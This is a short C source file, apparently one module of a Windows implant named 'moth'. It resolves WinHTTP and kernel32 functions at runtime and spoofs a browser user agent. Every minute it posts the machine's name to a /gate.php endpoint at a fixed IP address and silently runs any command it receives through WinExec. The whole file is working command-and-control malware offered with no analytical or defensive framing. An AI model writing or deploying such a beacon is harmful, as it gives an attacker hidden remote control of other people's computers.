/* beacon over HTTPS every minute, run what comes back */
#include "moth.h"
#include <winhttp.h>

DECL(WinHttpOpen); DECL(WinHttpConnect); DECL(WinHttpOpenRequest); DECL(WinHttpSendRequest);
DECL(WinHttpReceiveResponse); DECL(WinHttpReadData); DECL(WinExec); DECL(GetComputerNameA);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(winhttp.dll, WinHttpOpen); BIND(winhttp.dll, WinHttpConnect);
  BIND(winhttp.dll, WinHttpOpenRequest); BIND(winhttp.dll, WinHttpSendRequest);
  BIND(winhttp.dll, WinHttpReceiveResponse); BIND(winhttp.dll, WinHttpReadData);
  BIND(kernel32.dll, WinExec); BIND(kernel32.dll, GetComputerNameA);
  char host[64]; DWORD n = sizeof host;
  p_GetComputerNameA(host, &n);
  HINTERNET s = p_WinHttpOpen(L"Mozilla/5.0 (Windows NT 10.0)", WINHTTP_ACCESS_TYPE_NO_PROXY, NULL, NULL, 0);
  HINTERNET c = p_WinHttpConnect(s, L"198.51.100.77", 443, 0);
  for (;;) {
    HINTERNET r = p_WinHttpOpenRequest(c, L"POST", L"/gate.php", NULL, NULL, NULL, WINHTTP_FLAG_SECURE);
    p_WinHttpSendRequest(r, NULL, 0, host, n, n, 0);
    p_WinHttpReceiveResponse(r, NULL);
    char task[512] = {0}; DWORD got = 0;
    p_WinHttpReadData(r, task, sizeof task - 1, &got);
    if (got) p_WinExec(task, SW_HIDE);
    Sleep(60000);
  }
}
